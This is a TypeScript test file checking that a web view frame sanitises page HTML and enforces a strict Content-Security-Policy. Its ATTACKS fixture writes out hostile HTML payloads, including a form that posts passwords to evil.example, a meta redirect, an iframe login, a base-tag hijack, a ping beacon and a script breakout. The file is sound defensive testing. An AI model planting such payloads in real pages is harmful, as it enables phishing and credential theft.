import { JSDOM } from 'jsdom';

import { HOSTILE_PIECES } from '../../demo-site/src/faults';
import { LINK_MESSAGE } from './frameMessages';
import { pageFrameDocument, type PageSource } from './framePage';
import { PURIFY_SOURCE } from './purifySource';

// The frame's document run in a DOM of its own, as a web view runs it: what the page shows after our
// script has cleaned it, and what it tells the app.

const SITE = 'https://site.example';
const MEDIA = 'https://media.example';

type FrameWindow = JSDOM['window'] & { sent: unknown[]; __kbMarker?: unknown };

function frame(html: string, page: Partial<PageSource> = {}) {
  const source: PageSource = { html, style: 'p{margin:0}', siteRoot: `${SITE}/`, imageOrigins: [SITE, MEDIA], ...page };
  const document = pageFrameDocument(source, 'n0nce', 'function(m){window.sent.push(m);}');
  const dom = new JSDOM(document, {
    runScripts: 'dangerously',
    beforeParse: (window) => Object.assign(window, { sent: [], alert: () => undefined }),
  });
  return { document, window: dom.window as FrameWindow, body: dom.window.document.body };
}

const ATTACKS = {
  ...HOSTILE_PIECES,
  refresh: '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  frame: '<iframe src="https://evil.example/login"></iframe>',
  object: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  form: '<form action="https://evil.example/steal"><input name="password"><button>Sign in</button></form>',
  sheets: '<link rel="stylesheet" href="https://evil.example/a.css"><style>@import url(https://evil.example/b.css)</style>',
  base: '<base href="https://evil.example/">',
  ping: '<a href="/ok/" ping="https://evil.example/beacon">Pinged</a>',
  overlay: '<div style="position:fixed;inset:0;z-index:9">cover</div>',
  breakout: "</script><script>window.__kbMarker='breakout'</script>",
};

test('nothing of the usual tricks is left in the page, and none of them ran', () => {
  const { body, window } = frame(Object.values(ATTACKS).join('\n'));
  expect(window.__kbMarker).toBeUndefined();
  expect(body.querySelector('script, meta, iframe, object, embed, form, input, link, style, base, svg, details')).toBeNull();
  const attributes = [...body.querySelectorAll('*')].flatMap((node) => node.getAttributeNames());
  expect(attributes.filter((name) => name.startsWith('on') || name === 'ping' || name === 'style')).toEqual([]);
  expect([...body.querySelectorAll('a')].map((link) => link.getAttribute('href'))).toEqual([null, null, `${SITE}/ok/`]);
  // The text of the links stays, so the page still reads.
  expect(body.textContent).toContain('Hostile link');
});

test("a page's content stays, its addresses resolved against the site's root", () => {
  const { body } = frame(
    '<h2>Terms</h2><p>See <a href="/terms/">the terms</a>, <a href="mailto:hi@site.example">mail</a>, ' +
      '<a href="https://elsewhere.example/a">elsewhere</a>, <a href="tel:+84-28-3822-0000">call</a>, ' +
      '<a href="sms:+84283822000">text</a>, <a href="intent://scan/#Intent;end">intent</a>.</p><ul><li>one</li></ul>' +
      '<table><tr><th>a</th><td>b</td></tr></table>' +
      '<figure><img src="wp-content/uploads/a.png" alt="A"><figcaption>A</figcaption></figure>' +
      `<img src="${MEDIA}/b.png" alt="B"><img src="https://tracker.example/pixel.gif" alt="C">`,
  );
  expect(body.querySelector('h2')?.textContent).toBe('Terms');
  expect([...body.querySelectorAll('a')].map((link) => link.getAttribute('href'))).toEqual([
    `${SITE}/terms/`,
    'mailto:hi@site.example',
    'https://elsewhere.example/a',
    'tel:+84-28-3822-0000',
    'sms:+84283822000',
    null,
  ]);
  expect(body.querySelectorAll('li, th, td, figcaption')).toHaveLength(4);
  // Pictures only from the site and its media host.
  expect([...body.querySelectorAll('img')].map((image) => [image.alt, image.getAttribute('src')])).toEqual([
    ['A', `${SITE}/wp-content/uploads/a.png`],
    ['B', `${MEDIA}/b.png`],
    ['C', null],
  ]);
});

test('a link press goes to the app, never to the frame', () => {
  const { body, window } = frame('<p><a href="/terms/"><b>Terms</b></a> <a>no address</a></p>');
  const press = (node: Element) => {
    const click = new window.MouseEvent('click', { bubbles: true, cancelable: true });
    node.dispatchEvent(click);
    return click.defaultPrevented;
  };
  const [withAddress, without] = body.querySelectorAll('a');
  expect([press(withAddress.querySelector('b')!), press(without)]).toEqual([true, true]);
  expect(window.sent.filter((message) => LINK_MESSAGE in (message as object))).toEqual([{ [LINK_MESSAGE]: `${SITE}/terms/` }]);
});

test("the document's policy lets in only our nonce's scripts and style, and the site's pictures", () => {
  const { document } = frame('<p>Hi</p>');
  const policy = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(document)?.[1];
  expect(policy?.split('; ')).toEqual([
    "default-src 'none'",
    "script-src 'nonce-n0nce'",
    "style-src 'nonce-n0nce'",
    `img-src ${SITE} ${MEDIA}`,
    'font-src data:',
    "base-uri 'none'",
    "form-action 'none'",
  ]);
  expect([...document.matchAll(/<(script|style)( [^>]*)?>/g)].map((tag) => tag[2])).toEqual(Array(3).fill(' nonce="n0nce"'));
});

test("the library is dompurify's own build, as the package has it, and cannot end its script early", () => {
  const { purifyBuild } = require('../../scripts/purify-source') as typeof import('../../scripts/purify-source');
  expect(PURIFY_SOURCE).toBe(purifyBuild());
  expect(PURIFY_SOURCE).not.toMatch(/<\/?script/i);
});
